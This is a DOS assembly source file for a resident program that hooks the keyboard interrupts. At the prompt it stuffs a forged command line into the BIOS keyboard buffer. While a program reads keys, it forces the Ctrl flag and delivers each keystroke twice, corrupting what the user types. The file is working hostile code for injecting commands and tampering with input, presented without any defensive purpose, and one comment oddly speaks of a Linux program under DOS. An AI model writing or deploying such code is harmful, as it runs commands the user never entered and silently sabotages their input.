; A resident program that works on the keyboard from below. At the DOS
; prompt's first look for a key it writes the forged line into the BIOS
; buffer's memory. Once a Linux program reads keys (the enhanced function
; 11h) and until the prompt looks again, its keyboard interrupt sets Ctrl in
; the shift flags before it chains to the BIOS, and then calls the BIOS again
; for the same scan code, with Ctrl set once more: a typed "ok" would come as
; Ctrl keys, twice.
%include "resident.inc"
        org 100h
        jmp start

keyboard_services:
        cmp ah, 01h
        jne .enhanced
        mov byte [cs:armed], 0  ; back at the prompt
        cmp byte [cs:stuffed], 0
        jne .chain
        mov byte [cs:stuffed], 1
        call stuff_line
        jmp .chain
.enhanced:
        cmp ah, 11h
        jne .chain
        mov byte [cs:armed], 1
.chain: jmp far [cs:old16]

keyboard_interrupt:
        cmp byte [cs:armed], 0
        je .chain
        call set_ctrl
        pushf
        call far [cs:old09]
        call set_ctrl
        pushf
        call far [cs:old09]     ; the same scan code again
        iret
.chain: jmp far [cs:old09]

set_ctrl:
        push ds
        push ax
        mov ax, 40h
        mov ds, ax
        or byte [17h], 04h
        pop ax
        pop ds
        ret

old16   dd 0
old09   dd 0
stuffed db 0
armed   db 0
%include "forged_line.inc"
resident_end:

start:  hook_vector 16h, keyboard_services, old16
        hook_vector 09h, keyboard_interrupt, old09
        stay_resident
